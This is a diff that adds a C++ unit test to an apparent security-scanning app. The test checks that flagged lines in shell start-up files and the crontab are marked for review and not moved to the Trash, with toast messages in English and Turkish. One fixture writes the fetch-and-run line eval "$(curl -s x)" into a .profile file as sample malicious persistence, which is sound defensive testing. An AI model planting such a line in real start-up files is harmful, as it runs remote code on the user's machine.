@@ -88,6 +88,83 @@ TEST_F(WorkspaceProtectionTest, TheToastCountsInTurkishAndAFailedScanKeepsTheLas
   EXPECT_EQ(testing::toastShown(*viewModel), testing::ShownToast("Tarama başarısız oldu.", true));
 }
 
+ThreatFinding threatAt(const std::string& title, const std::string& url, bool trashable) {
+  return ThreatFinding(title, "why", url, ThreatCategory::suspiciousPersistence, ThreatSeverity::high, std::nullopt,
+                       "rule", trashable);
+}
+
+// A flagged line of a shell start-up file or the crontab names the whole
+// file, which the guard lets go from the home folder: the threat removal must
+// never turn such a finding into a request to move it to the Trash.
+TEST_F(WorkspaceProtectionTest, ThreatRemovalNeverOffersALineOfAStartupFileToTheTrash) {
+  const std::string home = bed.home().native();
+  const std::string agentFile = bed.folder.writeFile("home/.config/autostart/updater.desktop", "x").native();
+  const std::string helperFile = bed.folder.writeFile("home/.config/autostart/helper.desktop", "x").native();
+  const std::string profileFile = bed.folder.writeFile("home/.profile", "eval \"$(curl -s x)\"\n").native();
+  const ThreatFinding agent = threatAt("updater.desktop", agentFile, true);
+  const ThreatFinding helper = threatAt("helper.desktop", helperFile, true);
+  const ThreatFinding systemUnit = threatAt("backup.service", "/etc/systemd/system/backup.service", false);
+  ThreatFinding profileLine = threatAt(".profile:1", profileFile, false);
+  profileLine.reviewOnly = true;
+  profileLine.lineNumber = 1;
+  profileLine.lineText = "eval \"$(curl -s x)\"";
+  // As a finding from before review-only marks would have it: trashable.
+  ThreatFinding cronLine = threatAt("crontab:3", home + "/.crontab", true);
+  cronLine.reviewOnly = true;
+  cronLine.lineNumber = 3;
+  viewModel->protectionReport.set(std::make_shared<const ProtectionScanReport>(
+      std::vector<SecurityPostureItem>{}, std::vector<ThreatFinding>{agent, helper, systemUnit, profileLine, cronLine},
+      std::vector<BrowserExtensionFinding>{}, std::vector<PrivacyTraceItem>{}, 0, vorn::dateFromTimeInterval(0), 1.0));
+
+  using Toast = std::optional<testing::ShownToast>;
+  const Toast review(testing::ShownToast(
+      "Findings in shell start-up files and the crontab are lines to review: open the file and edit the line. "
+      "The file itself is not moved to the Trash.",
+      false));
+  struct Case {
+    const char* name;
+    std::vector<std::string> ids;
+    std::optional<std::vector<std::string>> published;  // none: the earlier request stays
+    int64_t estimate;
+    std::string title;
+    Toast toast;
+  };
+  const std::vector<Case> cases{
+      {"a line of .profile", {profileLine.id}, std::nullopt, 0, "", review},
+      {"a crontab line marked trashable", {cronLine.id}, std::nullopt, 0, "", review},
+      {"lines and a system unit", {cronLine.id, systemUnit.id, profileLine.id}, std::nullopt, 0, "", review},
+      {"a system unit", {systemUnit.id}, std::nullopt, 0, "",
+       Toast(testing::ShownToast("This item lies outside your home folder: removing it needs administrator rights.",
+                                 true))},
+      {"an agent beside a line", {profileLine.id, agent.id}, std::vector{agentFile}, 4096, "updater.desktop", Toast()},
+      {"two agents in report order", {helper.id, agent.id}, std::vector{agentFile, helperFile}, 8192,
+       "Remove 2 threat finding(s)", Toast()},
+      {"a finding no longer listed", {"adwareOrPUP:/gone"}, std::nullopt, 0, "", Toast()},
+  };
+  for (const Case& test : cases) {
+    SCOPED_TRACE(test.name);
+    viewModel->pendingTrashRequest.set(TrashConfirmationRequest::make({"/earlier"}, 1, "earlier"));
+    viewModel->toast.set(std::nullopt);
+    viewModel->requestThreatRemoval(test.ids);
+    const TrashConfirmationRequest& pending = *viewModel->pendingTrashRequest.get();
+    if (test.published) {
+      EXPECT_EQ(pending.urls, *test.published);
+      EXPECT_EQ(pending.estimatedBytes, test.estimate);
+      EXPECT_EQ(pending.title, test.title);
+    } else {
+      EXPECT_EQ(pending.title, "earlier");
+    }
+    EXPECT_EQ(testing::toastShown(*viewModel), test.toast);
+  }
+
+  viewModel->language.set(vorn::VornLanguage::tr);
+  viewModel->requestThreatRemoval({profileLine.id});
+  EXPECT_EQ(testing::toastShown(*viewModel),
+            testing::ShownToast("Kabuk başlangıç dosyalarındaki ve crontab'daki bulgular incelenecek satırlardır: "
+                                "dosyayı açıp satırı düzenleyin. Dosyanın kendisi Çöp Sepetine taşınmaz.",
+                                false));
+}
+
 DockerDiskReport dockerReport(bool running, std::vector<int64_t> reclaimable,
                               std::optional<std::string> diagnostic = std::nullopt) {
   DockerDiskReport report;
